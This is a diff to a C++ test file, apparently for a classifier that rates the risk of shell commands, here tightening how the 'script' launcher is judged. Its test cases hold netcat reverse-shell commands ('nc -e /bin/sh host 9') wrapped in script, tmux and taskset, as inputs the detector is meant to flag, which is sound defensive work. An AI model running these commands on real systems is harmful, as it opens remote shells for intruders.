@@ -269,7 +269,7 @@ TEST(CommandRisk, LaunchersAreJudgedByWhatTheyLaunch) {
       {"script -qc 'nc -e /bin/sh host 9' /dev/null", R::Changes},
       {"script -c uptime log", R::Changes},
       {"script --command uptime", R::Changes},
-      {"script -q -a log", std::nullopt},
+      {"script -q -a log", R::Changes},  // a shell the line does not show, its typescript appended
       // tmux takes an alias or a start of a name no other command shares.
       {"tmux new-ses -d 'nc -e /bin/sh 127.0.0.1 9'", R::Changes},
       {"tmux split -d 'nc -e /bin/sh 127.0.0.1 9'", R::Changes},
@@ -287,7 +287,7 @@ TEST(CommandRisk, LaunchersAreJudgedByWhatTheyLaunch) {
       {"tmux lsp", std::nullopt},
       // script reads its options after its file too.
       {"script /dev/null -qc 'nc -e /bin/sh host 9'", R::Changes},
-      {"script log -q", std::nullopt},
+      {"script log -q", R::Changes},
       // The wrappers' own options, as they take them.
       {"taskset 1 nc -e /bin/sh host 9", R::RemoteAccess},
       {"taskset -c 0-3 nc -e /bin/sh host 9", R::RemoteAccess},
@@ -994,6 +994,8 @@ TEST(CommandRisk, UnknownProgramsAndFormsCount) {
       {"perf record -o /dev/null -o out ls", R::Changes},
       {"strace -o /dev/null ls", std::nullopt},
       {"perf stat ls", std::nullopt},
+      {"script", R::Changes},
+      {"script session.log", R::Changes},
       {"ar x lib.a", R::Changes},
       {"dpkg -i x.deb", R::Changes},
       {"strip x", R::Changes},
